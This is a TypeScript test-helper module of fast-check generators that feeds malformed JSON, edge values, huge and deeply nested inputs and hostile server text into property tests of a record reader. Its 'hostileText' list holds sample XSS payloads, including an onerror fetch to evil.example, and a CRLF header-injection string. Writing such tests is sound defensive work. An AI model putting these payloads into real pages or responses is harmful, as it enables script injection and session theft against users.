// Generators of malformed and hostile input for the property tests: JSON of the wrong shape, values of
// the wrong type, nulls, texts far longer than any real field, values nested thousands of levels deep,
// and texts that are not JSON at all; and the check of the error a reader must fail with.
import fc from 'fast-check';
import { expect } from 'vitest';

/** The kinds of value a record field may hold. */
export type ValueKind = 'text' | 'bool' | 'int' | 'real' | 'list' | 'map';

export function isKind(value: unknown, kind: ValueKind): boolean {
  switch (kind) {
    case 'text':
      return typeof value === 'string';
    case 'bool':
      return typeof value === 'boolean';
    case 'int':
      return typeof value === 'number' && Number.isInteger(value);
    case 'real':
      return typeof value === 'number' && Number.isFinite(value);
    case 'list':
      return Array.isArray(value);
    case 'map':
      return typeof value === 'object' && value !== null && !Array.isArray(value);
  }
}

/** JSON text of a value nested `depth` levels deep, built without recursion. */
export function deepJsonText(depth: number, container: 'list' | 'map'): string {
  return container === 'list'
    ? '['.repeat(depth) + ']'.repeat(depth)
    : '{"a":'.repeat(depth) + '1' + '}'.repeat(depth);
}

/** Texts of a few hundred kilobytes to a megabyte, with a marker so a test can look for them. */
export const hugeText: fc.Arbitrary<string> = fc
  .constantFrom(200_000, 1_000_000)
  .map((length) => `HUGE-${'ç'.repeat(length)}`);

/**
 * Values nested far deeper than any real answer. They print as a short label, since printing them in
 * full (a failure report) would overflow the stack.
 */
export const deepValue: fc.Arbitrary<unknown> = fc
  .tuple(fc.constantFrom(2_000, 20_000), fc.constantFrom<'list' | 'map'>('list', 'map'))
  .map(([depth, container]) => {
    const value = JSON.parse(deepJsonText(depth, container)) as object;
    Object.defineProperty(value, fc.toStringMethod, { value: () => `<${container} ${depth} levels deep>` });
    return value;
  });

/** A short printable form of any generated value, for assertion messages. */
export function describeValue(value: unknown): string {
  const text = fc.stringify(value);
  return text.length > 80 ? `${text.slice(0, 80)}…` : text;
}

/** Values JSON can carry that real answers rarely do: numbers at the edges, empty containers. */
export const edgeValue: fc.Arbitrary<unknown> = fc.constantFrom(
  null,
  '',
  ' ',
  '0',
  'true',
  'null',
  0,
  -1,
  1.5,
  -0.25,
  2 ** 53 + 2,
  Number.POSITIVE_INFINITY, // JSON.parse('1e400')
  true,
  false,
  [],
  {},
  [null],
  { '': null },
);

/** Any value a parsed JSON text may hold, weighted towards the troublesome ones. */
export const anyValue: fc.Arbitrary<unknown> = fc.oneof(
  { weight: 8, arbitrary: fc.jsonValue({ maxDepth: 2 }) },
  { weight: 3, arbitrary: edgeValue },
  { weight: 1, arbitrary: hugeText },
  { weight: 1, arbitrary: deepValue },
);

/** A value present (not null) and not of the given kind. */
export function wrongValueFor(kind: ValueKind): fc.Arbitrary<unknown> {
  return anyValue.filter((value) => value !== null && value !== undefined && !isKind(value, kind));
}

/** Texts that are not JSON, or JSON cut short or followed by junk. */
export const malformedJsonText: fc.Arbitrary<string> = fc.oneof(
  fc.string({ maxLength: 40 }),
  fc
    .json({ maxDepth: 2 })
    .filter((text) => text.length > 1)
    .chain((text) => fc.integer({ min: 1, max: text.length - 1 }).map((end) => text.slice(0, end))),
  fc.json({ maxDepth: 2 }).map((text) => `${text},`),
  fc.constantFrom(
    '',
    ' ',
    'undefined',
    'NaN',
    '{',
    '}',
    '[',
    '{"a":}',
    "{'a':1}",
    '[1,]',
    '{"a":1,}',
    '\uFEFF{}',
    '/* comentário */ {}',
    '{"a":1}{"b":2}',
    '<html><body>Erro 502</body></html>',
    '{"errorMessage": "x"',
  ),
);

/** JSON text of any value, of the wrong shape or malformed: what a broken server or store hands over. */
export const anyJsonText: fc.Arbitrary<string> = fc.oneof(
  { weight: 4, arbitrary: malformedJsonText },
  { weight: 4, arbitrary: fc.jsonValue({ maxDepth: 3 }).map((value) => JSON.stringify(value)) },
  { weight: 1, arbitrary: edgeValue.map((value) => JSON.stringify(value) ?? 'null') },
  { weight: 1, arbitrary: hugeText.map((text) => JSON.stringify(text)) },
  {
    weight: 1,
    arbitrary: fc
      .tuple(fc.constantFrom(2_000, 20_000), fc.constantFrom<'list' | 'map'>('list', 'map'))
      .map(([depth, container]) => deepJsonText(depth, container)),
  },
);

/** HTTP statuses: the usual ones and any other. */
export const anyStatus: fc.Arbitrary<number> = fc.oneof(
  fc.constantFrom(200, 201, 204, 206, 301, 304, 400, 401, 403, 404, 409, 416, 429, 500, 502, 503),
  fc.integer({ min: 100, max: 599 }),
);

/** Texts with markup, control characters and header-looking lines, as a hostile server might send. */
export const hostileText: fc.Arbitrary<string> = fc.oneof(
  fc.constantFrom(
    '<script>alert(1)</script>',
    '<img src=x onerror="fetch(\'//evil.example\')">',
    '[clique](javascript:alert(1))',
    'Falhou.\r\nSet-Cookie: sessao=roubada',
    'Falhou.\nX-Injetado: 1',
    'a\u0000b',
    '\u202Eevil',
  ),
  fc.string({ unit: 'binary', maxLength: 30 }),
);

/** The error of a failed read: a type error (a range error for a theme index) opened by a record's name. */
export function expectReadError(error: unknown, prefixes: string[], allowSyntaxError = false): void {
  if (allowSyntaxError && error instanceof SyntaxError) return;
  expect(error instanceof TypeError || error instanceof RangeError, String(error)).toBe(true);
  const message = (error as Error).message;
  expect(
    prefixes.some((prefix) => message.startsWith(prefix)),
    message,
  ).toBe(true);
  // The message describes the value's kind; it never carries the value itself.
  expect(message).not.toContain('HUGE-');
  expect(message.length).toBeLessThan(200);
}
